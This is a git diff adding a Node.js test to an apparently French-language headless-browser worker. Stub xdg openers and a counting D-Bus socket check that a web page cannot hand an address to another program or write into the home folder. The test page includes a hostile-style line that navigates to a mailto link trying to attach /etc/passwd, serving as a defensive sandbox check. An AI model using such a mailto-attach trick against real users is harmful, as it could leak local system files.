@@ -1,8 +1,10 @@
 import assert from 'node:assert/strict';
 import fs from 'node:fs';
+import net from 'node:net';
 import path from 'node:path';
 import { test } from 'node:test';
-import { missionRequest, startWorker, tempDirs } from '../test-support/helpers.mjs';
+import { FAMILIES, openRequest, opened } from '../test-support/families.mjs';
+import { Worker, missionRequest, startWorker, tempDirs } from '../test-support/helpers.mjs';
 import { headlessEnv, startSite } from '../test-support/sites.mjs';
 
 const FORM = `<!doctype html><title>Formulaire</title><h1>Inscription</h1>
@@ -137,3 +139,57 @@ test('arguments are checked before the browser is asked', async (t) => {
   assert.equal((await ask('browser.navigate', { url: 'pas une adresse' })).error, 'Adresse invalide : « pas une adresse » (adresse absolue http:// ou https:// attendue)');
   assert.equal((await ask('browser.type', { ref: 'e1' })).error, 'Argument « text » requis (texte)');
 });
+
+// The worker's PATH begins with stand-ins for the openers that would record any call (and an
+// xdg-settings that says Chromium handles no scheme), a session bus address leads to a socket
+// that counts connections, and HOME is an empty folder without XDG_* settings.
+async function personsComputer(t) {
+  const top = tempDirs(t).top;
+  const bin = path.join(top, 'programmes');
+  const calls = path.join(top, 'appels');
+  fs.mkdirSync(bin);
+  for (const name of ['xdg-email', 'xdg-open', 'xdg-settings']) {
+    fs.writeFileSync(path.join(bin, name), `#!/bin/sh\necho "${name} $*" >> '${calls}'\n`, { mode: 0o755 });
+  }
+  const home = path.join(top, 'maison');
+  fs.mkdirSync(home);
+  let busConnections = 0;
+  const bus = net.createServer((socket) => {
+    busConnections++;
+    socket.destroy();
+  });
+  const busPath = path.join(top, 'bus');
+  await new Promise((resolve) => bus.listen(busPath, resolve));
+  t.after(() => bus.close());
+  const env = { ...headlessEnv(), PATH: `${bin}:${process.env.PATH}`, HOME: home, DBUS_SESSION_BUS_ADDRESS: `unix:path=${busPath}` };
+  for (const name of Object.keys(env)) if (name.startsWith('XDG_')) delete env[name];
+  const seen = () => ({
+    calls: fs.existsSync(calls) ? fs.readFileSync(calls, 'utf8').split('\n').filter(Boolean) : [],
+    busConnections,
+    home: fs.readdirSync(home, { recursive: true }),
+  });
+  return { env, seen };
+}
+
+for (const family of FAMILIES) {
+  test(`a page hands no address to another program and writes nothing in the home (${family})`, async (t) => {
+    const site = await startSite(t, {
+      '/': ['text/html', `<title>Courriel</title><script>
+const audio = new AudioContext();
+const tone = audio.createOscillator();
+tone.connect(audio.destination);
+tone.start();
+setTimeout(() => (location = 'mailto:x@h?subject=s&body=b&attach=/etc/passwd'), 100);
+setTimeout(() => navigator.sendBeacon('/fini'), 1500);
+</script>`],
+      '/fini': (req, res) => res.end(),
+    });
+    const { env, seen } = await personsComputer(t);
+    const w = new Worker({ env });
+    t.after(() => w.child.kill('SIGKILL'));
+    assert.ok(opened(await w.request(openRequest(tempDirs(t), family, `${site.origin}/`, [site.origin]))));
+    await site.received('/fini');
+    await w.close();
+    assert.deepEqual(seen(), { calls: [], busConnections: 0, home: [] });
+  });
+}
